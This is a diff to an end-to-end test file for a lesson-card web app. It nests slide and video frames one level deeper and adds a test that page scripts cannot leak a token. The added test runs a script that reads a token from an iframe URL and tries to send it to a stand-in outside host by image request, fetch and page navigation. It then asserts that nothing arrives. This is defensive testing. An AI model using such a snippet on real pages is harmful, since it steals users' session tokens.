@@ -5,7 +5,7 @@ import { describe, it } from 'node:test';
 
 import { CARD_IDS } from '../local/seed.mjs';
 import { signIn } from './roads.mjs';
-import { APP_URL, audit, control, eventually, openPhoneBrowser } from './support.mjs';
+import { APP_URL, MAIN_URL, audit, control, eventually, openPhoneBrowser } from './support.mjs';
 
 const browser = openPhoneBrowser();
 
@@ -36,8 +36,31 @@ describe('lesson cards', () => {
       null,
       { timeout: 15_000 },
     );
-    const content = page.frameLocator('iframe[title="slideCard.page"]').frameLocator('iframe');
+    // The page sits one frame down, under the frame that keeps it on the configured hosts.
+    const slide = page.frameLocator('iframe[title="slideCard.page"]').frameLocator('#page');
+    const content = slide.frameLocator('iframe');
     await content.getByText('Token accepted').waitFor({ timeout: 15_000 });
+
+    // A page script sending the token elsewhere, by request or by leaving the page, gets nowhere
+    // (the page left is refused, and shows the browser's error in its place).
+    await control('DELETE', 'requests');
+    const slideFrame = await (await slide.locator('body').elementHandle()).ownerFrame();
+    await slideFrame.evaluate(
+      (outside) => {
+        const token = document.querySelector('iframe').src;
+        new Image().src = `${outside}/picture?${token}`;
+        fetch(`${outside}/fetch?${token}`).catch(() => undefined);
+        location.href = `${outside}/away?${token}`;
+      },
+      `${MAIN_URL.replace('127.0.0.1', 'localhost')}/__outside`,
+    );
+    await new Promise((resolve) => setTimeout(resolve, 1_000));
+    const requests = await control('GET', 'requests');
+    assert.deepEqual(
+      requests.filter((r) => r.path.startsWith('__outside')),
+      [],
+      'a request left the slide page',
+    );
 
     await showCard(PICTURE_MCQ);
     await page.getByText('Which of these are nouns?').waitFor({ timeout: 10_000 });
@@ -56,7 +79,10 @@ describe('lesson cards', () => {
 
     await showCard(VIDEO);
     await page.getByText('Telling a story').waitFor({ timeout: 10_000 });
-    const player = page.frameLocator('iframe[title="vimeoPlayer"]').frameLocator('#player');
+    const player = page
+      .frameLocator('iframe[title="vimeoPlayer"]')
+      .frameLocator('#page')
+      .frameLocator('#player');
     await player.getByText('Stand-in player, video 76979871').waitFor({ timeout: 15_000 });
     await eventually(() => assert.ok(logs.includes('Video is ready'), `logs: ${logs.join(' | ')}`));
     await player.getByText('Play', { exact: true }).click();
@@ -74,7 +100,10 @@ describe('lesson cards', () => {
 
     await page.goto(`${APP_URL}/card-development`);
     await page.getByText('Telling a story').waitFor({ timeout: 20_000 });
-    const player = page.frameLocator('iframe[title="vimeoPlayer"]').frameLocator('#player');
+    const player = page
+      .frameLocator('iframe[title="vimeoPlayer"]')
+      .frameLocator('#page')
+      .frameLocator('#player');
     await player.getByText('Stand-in player, video 76979871').waitFor({ timeout: 15_000 });
     await eventually(() => assert.ok(logs.includes('Video is ready'), `logs: ${logs.join(' | ')}`));
   });
